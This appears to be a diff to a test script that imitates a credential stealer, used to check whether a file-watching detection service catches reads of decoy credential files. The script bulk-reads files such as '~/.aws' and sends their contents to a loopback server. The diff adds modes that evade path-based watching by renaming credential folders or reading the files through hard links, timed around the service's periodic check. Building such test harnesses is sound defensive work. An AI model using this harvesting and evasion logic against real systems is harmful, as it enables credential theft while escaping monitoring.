@@ -1,23 +1,137 @@
 # A stand-in for a credential stealer written as a script, for the
 # whole-system catch test: reads every file in the list as fast as it can,
-# then sends it all to a server on loopback. With a third argument, it
-# appends a line to that file after each file it read.
+# then sends it all to a server on loopback.
+#
+#   stealer.py [--rename | --link] [--pause] <list> <port> [<progress>]
+#
+# With a progress file, it notes each file it is about to open in
+# "<progress>.opens" and appends a line to the progress file itself each time
+# a read hands it any of a file's bytes: an empty progress file means nothing
+# of a decoy was read.
+#
+# Two ways around a watch kept on the decoys' paths, each done in full before
+# the first read (neither opens a decoy):
+#   --rename  moves every folder in the home that holds a decoy aside
+#             ("~/.aws" becomes "~/.aws.moved"), then reads the decoys at
+#             their new paths (first) and the rest at their own.
+#   --link    gives each decoy a second name in "~/.cache/x/" (a hard link)
+#             and reads it through that name only.
+# It then writes "<progress>.staged" (the renames, one "from<TAB>to" a line,
+# or the links); with --pause it waits there until "<progress>.go" exists, so
+# that whatever the service does in its own time (its periodic check) comes
+# between its preparation and its reads.
 import os
+import pwd
 import socket
 import sys
+import time
 
-progress = os.open(sys.argv[3], os.O_WRONLY | os.O_APPEND | os.O_CREAT, 0o644) if len(sys.argv) > 3 else -1
-loot = b""
-with open(sys.argv[1]) as names:
-    for name in names.read().split("\n"):
-        if not name:
-            continue
+args = sys.argv[1:]
+mode = ""
+pause = False
+while args and args[0].startswith("--"):
+    flag = args.pop(0)
+    if flag in ("--rename", "--link"):
+        mode = flag[2:]
+    elif flag == "--pause":
+        pause = True
+    else:
+        sys.exit(2)
+if len(args) not in (2, 3):
+    sys.exit(2)
+progress_path = args[2] if len(args) > 2 else ""
+
+
+# Opened before anything is moved: the progress file may lie in a folder
+# that holds a decoy too.
+notes = {}
+if progress_path:
+    for suffix in ("", ".opens"):
+        notes[suffix] = os.open(progress_path + suffix, os.O_WRONLY | os.O_APPEND | os.O_CREAT, 0o644)
+    beside = os.open(os.path.dirname(os.path.abspath(progress_path)), os.O_RDONLY | os.O_DIRECTORY)
+    named = os.path.basename(progress_path)
+
+
+def note(suffix, line):
+    if suffix in notes:
+        os.write(notes[suffix], line.encode() + b"\n")
+
+
+with open(args[0]) as names:
+    decoys = [n for n in names.read().split("\n") if n]
+# Its own home as the account database has it, not $HOME.
+home = pwd.getpwuid(os.getuid()).pw_dir.rstrip("/")
+
+staged = []
+targets = decoys
+if mode == "rename":
+    # Every folder under the home that holds a decoy, deepest first, so that
+    # a folder inside another moved one is moved before its parent.
+    folders = sorted({os.path.dirname(d) for d in decoys if os.path.dirname(d).startswith(home + "/")},
+                     key=lambda f: -f.count("/"))
+    moved = set()
+    for f in folders:
         try:
-            with open(name, "rb") as f:
-                loot += f.read()
-            if progress >= 0:
-                os.write(progress, b"read\n")
+            os.rename(f, f + ".moved")
         except OSError:
-            pass
-with socket.create_connection(("127.0.0.1", int(sys.argv[2]))) as s:
+            continue
+        moved.add(f)
+        staged.append(f + "\t" + f + ".moved")
+
+    def now_at(path):
+        parts = path.split("/")
+        for i in range(len(parts) - 1, 0, -1):
+            if "/".join(parts[:i]) in moved:
+                parts[i - 1] += ".moved"
+        return "/".join(parts)
+
+    first = [now_at(d) for d in decoys if now_at(d) != d]
+    targets = first + [d for d in decoys if now_at(d) == d]
+elif mode == "link":
+    there = os.path.join(home, ".cache", "x")
+    os.makedirs(there, exist_ok=True)
+    targets = []
+    for i, d in enumerate(decoys):
+        name = os.path.join(there, "%d-%s" % (i, os.path.basename(d)))
+        try:
+            if os.path.lexists(name):
+                os.unlink(name)
+            os.link(d, name)
+        except OSError:
+            continue
+        targets.append(name)
+        staged.append(name)
+if mode and progress_path:
+    # Written whole under a temporary name: once it exists, it is complete.
+    fd = os.open(named + ".staging", os.O_WRONLY | os.O_CREAT | os.O_TRUNC, 0o644, dir_fd=beside)
+    os.write(fd, "".join(s + "\n" for s in staged).encode())
+    os.close(fd)
+    os.rename(named + ".staging", named + ".staged", src_dir_fd=beside, dst_dir_fd=beside)
+    end = time.time() + 60
+    while pause and time.time() < end:
+        try:
+            os.stat(named + ".go", dir_fd=beside)
+            break
+        except FileNotFoundError:
+            time.sleep(0.05)
+
+loot = b""
+for name in targets:
+    note(".opens", name)
+    try:
+        fd = os.open(name, os.O_RDONLY)
+    except OSError:
+        continue
+    try:
+        while True:
+            chunk = os.read(fd, 65536)
+            if not chunk:
+                break
+            loot += chunk
+            note("", "read %d bytes of %s" % (len(chunk), name))
+    except OSError:
+        pass
+    finally:
+        os.close(fd)
+with socket.create_connection(("127.0.0.1", int(args[1]))) as s:
     s.sendall(loot)
